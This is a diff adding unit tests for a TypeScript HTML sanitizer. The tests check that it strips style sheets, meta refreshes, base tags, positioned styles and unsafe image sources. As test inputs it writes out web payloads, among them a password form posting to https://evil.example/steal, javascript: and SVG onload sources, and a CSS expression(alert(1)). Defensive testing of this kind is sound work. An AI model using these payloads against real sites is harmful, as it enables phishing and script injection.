@@ -1,7 +1,7 @@
 // The markup renderer runs nothing from the server and binds only allowed operations.
 import { describe, expect, it, vi } from 'vitest';
 import '../testing/dom-fixes.ts';
-import { createMarkupRenderer } from './markup.ts';
+import { createMarkupRenderer, keptStyle } from './markup.ts';
 
 const render = (html: string, ops?: Record<string, (el: HTMLElement) => void>) => {
   const target = document.createElement('div');
@@ -62,5 +62,56 @@ describe('markup renderer', () => {
     m.render(t, '<p>3</p>');
     expect(t.textContent).toBe('3');
     expect(m.sanitize('<b onclick="x()">a</b><script>1</script>')).toBe('<b>a</b>');
+  });
+
+  it.each([
+    ['a style sheet', '<style>*{color:red!important}</style><p>t</p>', 'style'],
+    ['a style sheet inside SVG', '<svg><style>*{fill:red}</style></svg>', 'style'],
+    ['a linked style sheet', '<link rel="stylesheet" href="data:text/css,*{color:red}"><p>t</p>', 'link'],
+    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>t</p>', 'meta'],
+    ['a base address', '<base href="https://evil.example/"><p>t</p>', 'base'],
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>',
+      'form, input',
+    ],
+  ])('keeps markup inside its box: no %s', (_label, html, gone) => {
+    const t = render(html);
+    expect(t.querySelector(gone)).toBeNull();
+    expect(t.innerHTML).not.toMatch(/evil\.example|fill:red|color:red/);
+  });
+
+  it('keeps only colour, weight, alignment and text sizes in style attributes, nothing positioned', () => {
+    const t = render(
+      '<div id="a" style="position: fixed; inset: 0; z-index: 9999; color: #c00; font-weight: bold">x</div>' +
+        '<p id="b" style="posit\\ion:absolute;top:0;background-image:url(https://evil.example/x.png)">y</p>' +
+        '<span id="c" style="font-size: 14px; text-align: center; background-color: rgb(1, 2, 3)">z</span>',
+    );
+    expect(t.querySelector('#a')!.getAttribute('style')).toBe('color: #c00; font-weight: bold');
+    expect(t.querySelector('#b')!.hasAttribute('style')).toBe(false);
+    expect(t.querySelector('#c')!.getAttribute('style')).toBe(
+      'font-size: 14px; text-align: center; background-color: rgb(1, 2, 3)',
+    );
+    expect(keptStyle('color: expression(alert(1)); font-size: 900px; color:red')).toBe('color: red');
+  });
+
+  it('shows pictures only from http(s) addresses and server paths', () => {
+    const srcs = [
+      'https://api.example/a.png',
+      'http://api.example/b.png',
+      '/uploads/c.png',
+      '//evil.example/d.png',
+      'data:image/svg+xml,<svg onload=alert(1)>',
+      'javascript:alert(1)',
+      'blob:https://x/1',
+    ];
+    const t = render(srcs.map((s) => `<img src="${s}">`).join(''));
+    expect(Array.from(t.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual([
+      ...srcs.slice(0, 3),
+      null,
+      null,
+      null,
+      null,
+    ]);
   });
 });
